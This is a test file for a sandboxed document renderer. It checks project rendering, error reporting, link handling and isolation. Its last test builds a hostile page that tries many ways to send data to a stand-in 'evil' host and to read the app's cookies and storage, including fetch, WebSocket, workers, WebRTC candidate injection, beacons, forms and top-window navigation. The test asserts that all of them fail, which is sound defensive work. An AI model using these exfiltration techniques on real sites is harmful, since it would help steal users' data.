import { expect, it, beforeAll, afterAll, onTestFinished } from "vitest"
import { documents } from "../../../stand-ins/cloud/replies/scenes/canvasDocuments.ts"
import { RendererPages, type Shown } from "./fixtures/RendererPages.ts"

let pages: RendererPages
beforeAll(async () => {
  pages = await RendererPages.start()
}, 120_000)
afterAll(() => pages?.close())

async function openRenderer() {
  const opened = await pages.open()
  onTestFinished(() => opened.page.close())
  return opened
}

const { folder: dairy, ...project } = documents.project()

/** The project with other texts in some of its files. */
const projectWith = (texts: Readonly<Record<string, string>>): Shown => ({
  ...project,
  folder: {
    ...dairy,
    files: {
      ...dairy.files,
      ...Object.fromEntries(Object.entries(texts).map(([path, content]) => [path, { content }]))
    }
  }
})

it("runs a project, and its next version in its place", async () => {
  const { show, program } = await openRenderer()
  const bar = program.locator(".recharts-bar-rectangle path").first()
  expect(await show(projectWith({}))).toBe("contentRendered")
  await program.getByRole("button", { name: "Bluecap" }).click()
  await expect.poll(() => bar.getAttribute("fill")).toBe("#2a7f9e")
  await show(projectWith({ "theme.js": 'export const colours = { bar: "#c33" }' }))
  await expect.poll(() => bar.getAttribute("fill")).toBe("#c33")
})

it("finds what files import by the names that projects use, and starts an entry that only says what to draw", async () => {
  const { show, program } = await openRenderer()
  const files = {
    "index.js": `import { Sum } from "./parts"
export const numbers = [1, 2]
export default () => <p className="sum">{"from './nowhere'"} <Sum /></p>`,
    "parts/index.tsx": `import type { Missing } from "./missing"
import { numbers } from "../index.js"
import { add } from "/lib/add"
import data from "./data.json"
import "./own.css"
export const Sum = () => <b>{add(numbers as Missing) + data.more}</b>`,
    "parts/own.css": ".sum { color: rgb(1, 2, 3) }",
    "parts/data.json": '{ "more": 4 }',
    "lib/add.ts": "export const add = (numbers: number[]): number => numbers[0]! + numbers[1]!",
    "unused.js": "no script"
  }
  const folder = {
    entryPoint: "index.js",
    files: Object.fromEntries(Object.entries(files).map(([path, content]) => [path, { content }]))
  }
  expect(await show({ type: "react", content: "", folder })).toBe("contentRendered")
  const text = program.locator(".sum")
  expect(await text.textContent()).toBe("from './nowhere' 7")
  expect(await text.evaluate((element) => getComputedStyle(element).color)).toBe("rgb(1, 2, 3)")
})

it("says which file and line of a project is wrong, and keeps what it showed", async () => {
  const { show, program } = await openRenderer()
  await show(projectWith({}))
  const problems = {
    syntax: { "theme.js": "export const colours = {\n  bar: = 1\n}" },
    file: { "theme.js": 'import a from "./a"' },
    package: { "theme.js": '\n\nimport axios from "axios"' },
    export: { "theme.js": "export const colors = {}" },
    start: { "theme.js": "export const colours = {}\nnull.a" },
    drawing: { "App.jsx": "export function App() {\n  const a = null\n  return <p>{a.b}</p>\n}" }
  }
  const told: Record<string, unknown> = {}
  for (const [name, texts] of Object.entries(problems)) told[name] = await show(projectWith(texts))
  expect(told).toEqual({
    syntax: { kind: "error", message: "Unexpected token", file: "theme.js", line: 2 },
    file: { kind: "missing-file", name: "./a", file: "theme.js", line: 1 },
    package: { kind: "missing-package", name: "axios", file: "theme.js", line: 3 },
    export: {
      kind: "error",
      message: expect.stringContaining("theme.js"),
      file: "components/Chart.jsx",
      line: 2
    },
    start: { kind: "error", message: expect.stringContaining("null"), file: "theme.js", line: 2 },
    drawing: { kind: "error", message: expect.stringContaining("null"), file: "App.jsx", line: 3 }
  })
  expect(await program.getByRole("heading").textContent()).toBe("Cheese by month")
})

it.each([documents.page(), documents.picture(), documents.diagram()])(
  "shows $type",
  async (document) => {
    const { show, page, program } = await openRenderer()
    expect(await show(document)).toBe("contentRendered")
    if (document.type === "text/html") {
      await program.getByRole("button").click()
      expect(await program.getByRole("status").textContent()).toBe("13")
    } else {
      const image = page.frameLocator("#frame").locator(".picture img")
      expect(await image.evaluate((image: HTMLImageElement) => image.naturalWidth)).toBeGreaterThan(
        0
      )
    }
  }
)

it("answers for a drawing that was cut within a letter", async () => {
  const { show } = await openRenderer()
  const content = '<svg width="9" height="9"><text>\ud83e</text></svg>'
  expect(await show({ type: "image/svg+xml", content })).toBe("contentRendered")
})

it("stays where it is when somebody follows a link, tells the app of it, and keeps what it stores while it runs", async () => {
  const { show, page, program } = await openRenderer()
  const content = `<style>:target { color: rgb(1, 2, 3) }</style>
<a href="https://elsewhere.test/">Away</a> <a href="#end">Down</a> <p id="end"></p>
<script>localStorage.name = "Ida"; end.textContent = localStorage.getItem("name")</script>`
  await show({ type: "text/html", content })
  const told = page.evaluate('next(({ type }) => type === "linkPressed")')
  await program.getByText("Away").click()
  expect(await told).toEqual({ type: "linkPressed", address: "https://elsewhere.test/" })
  await program.getByText("Down").click()
  const end = program.locator("#end")
  expect(await end.textContent()).toBe("Ida")
  expect(await end.evaluate((element) => getComputedStyle(element).color)).toBe("rgb(1, 2, 3)")
})

it("tells the app what a program has asked for in vain", async () => {
  const { show, page, program } = await openRenderer()
  const content = `<button onclick="confirm('Delete it?') || (name = 'kept')">Delete</button>
<button onclick="Object.assign(document.createElement('a'), { download: 'a.csv', href: 'data:,a' }).click()">Export</button>`
  await show({ type: "text/html", content })
  const wishes: unknown[] = []
  for (const name of ["Delete", "Export"]) {
    const told = page.evaluate('next(({ type }) => type === "wishRefused")')
    await program.getByRole("button", { name }).click()
    wishes.push(await told)
  }
  expect(wishes).toEqual([
    { type: "wishRefused", wish: "question" },
    { type: "wishRefused", wish: "file" }
  ])
})

it("still hears a page that has written itself anew", async () => {
  const { show, page, program } = await openRenderer()
  const content = `<button onclick="document.write('<p>Thanks</p>')">Send</button>`
  await show({ type: "text/html", content })
  await program.getByRole("button").click()
  await program.getByText("Thanks").waitFor()
  await page.evaluate("ping()")
})

it("lets a program reach nobody, and nothing of the app", async () => {
  const { show, page, program } = await openRenderer()
  await page.evaluate('document.cookie = "secret=1"; localStorage.secret = "1"')
  await show({ type: "text/html", content: escapeArtist() })
  const output = program.locator("output")
  await expect.poll(() => output.textContent(), { timeout: 20_000 }).toBe("Out through: nothing")
  expect(pages.strangers).toEqual([])
})

it("goes on elsewhere after a program that never ends", async () => {
  const { open, show, page } = await openRenderer()
  const endless = "<script>addEventListener('message', () => { while (true); })</script>"
  await show({ type: "text/html", content: endless })
  await page.evaluate("void ping()")
  await open("canvas-2")
  expect(await show(documents.page())).toBe("contentRendered")
  await page.evaluate("ping()")
})

/** A page that tries every way out, and tells which ones seem to be open. */
const escapeArtist = (): string => {
  const evil = pages.originOfStranger
  return `<!doctype html>
<link rel="stylesheet" href="${evil}/style">
<link rel="prefetch" href="${evil}/prefetch">
<style>@import "${evil}/import"; p { background: url(${evil}/background) }</style>
<script type="speculationrules">{ "prefetch": [{ "source": "list", "urls": ["${evil}/rules"] }] }</script>
<script src="${evil}/script"></script>
<p>Text</p><img src="${evil}/picture"><iframe src="${evil}/frame"></iframe>
<form action="${evil}/form" method="post"><input name="a" value="b"><button></button></form>
<output></output>
<script>
  const refuse = () => { throw new Error() }
  const ways = {
    fetch: () => fetch("${evil}/fetch"),
    app: () => fetch("${pages.originOf("app")}/api/chats"),
    socket: () => new Promise((done, fail) => {
      Object.assign(new WebSocket("${evil.replace("http", "ws")}"), { onopen: done, onerror: fail })
    }),
    worker: () => new Promise((done, fail) => {
      const script = "fetch('${evil}/worker').then(() => postMessage(1), () => postMessage(0))"
      const worker = new Worker(URL.createObjectURL(new Blob([script])))
      Object.assign(worker, { onmessage: ({ data }) => (data ? done() : fail()), onerror: fail })
    }),
    call: async () => {
      const server = { urls: "stun:127.0.0.1:${pages.callPort}" }
      const [here, there] = [new RTCPeerConnection({ iceServers: [server] }), new RTCPeerConnection()]
      here.createDataChannel("a")
      await here.setLocalDescription(await here.createOffer())
      await there.setRemoteDescription(here.localDescription)
      const { type, sdp } = await there.createAnswer()
      // An answer may name any address, and nobody has to have given it.
      const address = "a=candidate:1 1 udp 2122260223 127.0.0.1 ${pages.callPort} typ host\\r\\n"
      await here.setRemoteDescription({ type, sdp: sdp + address })
      await new Promise((done) => setTimeout(done, 1000))
    },
    beacon: () => { navigator.sendBeacon("${evil}/beacon", "a"); refuse() },
    form: () => { document.forms[0].submit(); document.querySelector("button").click(); refuse() },
    window: () => open("${evil}/window") ?? refuse(),
    top: () => { top.location = "${evil}/top" },
    page: () => top.document,
    renderer: () => parent.document,
    cookies: () => document.cookie.includes("secret") || refuse(),
    storage: () => localStorage.secret ?? refuse()
  }
  const tries = Object.entries(ways).map(async ([name, go]) => {
    try { await go(); return name } catch { return [] }
  })
  Promise.all(tries).then((names) => {
    document.querySelector("output").textContent = "Out through: " + (names.flat().join() || "nothing")
  })
</script>`
}
